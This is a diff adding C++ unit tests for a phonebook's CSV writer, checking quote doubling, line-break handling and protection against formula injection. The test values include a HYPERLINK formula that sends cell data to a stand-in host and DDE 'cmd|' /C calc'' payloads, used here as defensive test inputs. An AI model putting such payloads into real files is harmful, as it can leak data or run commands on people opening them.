@@ -83,7 +83,88 @@ TEST(CsvText, WriteCell)
     WriteCsvCell(out, "", false);
     WriteCsvCell(out, "   ", false);
     WriteCsvCell(out, "a\"b", false);
-    EXPECT_EQ(out, "\"Zhang San\",,,\"a\"b\"");
+    EXPECT_EQ(out, "\"Zhang San\",,,\"a\"\"b\""); // RFC 4180: a quote inside is doubled
+}
+
+// Hostile contact fields: nothing breaks out of its cell, no formula start reaches a spreadsheet,
+// and the phonebook's own import reads every value back.
+TEST(CsvText, HostileCellsStayInTheirCellAndComeBack)
+{
+    struct Case {
+        std::string value;
+        std::string written; // the cell as the file holds it
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\""},
+        {"Quote\",\"=1+1\",\"", "\"Quote\"\",\"\"=1+1\"\",\"\"\""},
+        {"@SUM(1+1)*cmd|' /C calc'!A0", "\"'@SUM(1+1)*cmd|' /C calc'!A0\""},
+        {"+cmd|' /C calc'!A0", "\"'+cmd|' /C calc'!A0\""},
+        {"-2+3", "\"'-2+3\""},
+        {"+8613900000000", "\"+8613900000000\""}, // a number with its sign is a number, not a formula
+        {"-5", "\"-5\""},
+        {"'=1", "\"''=1\""}, // the mark's own character before a formula start is marked too
+        {"'plain", "\"'plain\""},
+        {"\"=1", "\"\"\"=1\""},
+        {"李四,\"老板\"", "\"李四,\"\"老板\"\"\""},
+    };
+    for (const Case& c : cases) {
+        std::string line;
+        WriteCsvCell(line, "first", true);
+        WriteCsvCell(line, c.value, false);
+        WriteCsvCell(line, "last", false);
+        EXPECT_EQ(line, "\"first\"," + c.written + ",\"last\"") << c.value;
+        EXPECT_EQ(SplitCsvCells(line), (Cells{"first", c.value, "last"})) << c.value;
+    }
+    // A line break inside a value would end the contact's line: it becomes a space.
+    std::string line;
+    WriteCsvCell(line, "a\r\n\"=b", true);
+    EXPECT_EQ(SplitCsvLines(line + "\r\n"), Cells{"\"a  \"\"=b\""});
+}
+
+// The cell of files no import of ours reads: quoted, quotes doubled, line breaks kept, formula
+// starts behind a "'". Read with RFC 4180, every cell is the value or "'" and the value.
+TEST(CsvText, MessageCellsParseBackByRfc4180)
+{
+    auto parse = [](const std::string& text) {
+        std::vector<Cells> rows(1);
+        std::string cell;
+        bool quoted = false, wasQuoted = false;
+        for (size_t i = 0; i < text.size(); ++i) {
+            const char c = text[i];
+            if (quoted) {
+                if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') cell += text[++i];
+                else if (c == '"') quoted = false;
+                else cell += c;
+            } else if (c == '"') {
+                quoted = wasQuoted = true;
+            } else if (c == ',') {
+                rows.back().push_back(cell);
+                cell.clear();
+                wasQuoted = false;
+            } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
+                rows.back().push_back(cell);
+                cell.clear();
+                wasQuoted = false;
+                rows.emplace_back();
+                ++i;
+            } else {
+                cell += c;
+            }
+        }
+        if (!cell.empty() || wasQuoted) rows.back().push_back(cell);
+        if (rows.back().empty()) rows.pop_back();
+        return rows;
+    };
+    const std::string values[] = {"", "plain", "a,b", "say \"hi\"", "\"", "line\r\nbreak\n", "=1+1", "+cmd|x!A0",
+                                  "-", "@SUM(A1)", "\tx", "\r=x", "+8613900000000", "短信,\"引号\"\r\n=HYPERLINK()"};
+    std::string file;
+    for (const std::string& v : values) file += CsvCell(v) + "," + CsvCell("next") + "\r\n";
+    const std::vector<Cells> rows = parse(file);
+    ASSERT_EQ(rows.size(), std::size(values));
+    for (size_t i = 0; i < rows.size(); ++i) {
+        const std::string& v = values[i];
+        EXPECT_EQ(rows[i], (Cells{CsvFormulaStart(v) ? "'" + v : v, "next"})) << v;
+        EXPECT_FALSE(CsvFormulaStart(rows[i][0])) << v;
+    }
 }
 
 TEST(CsvText, CompareNoCaseKeepsDoubleByteWhole)
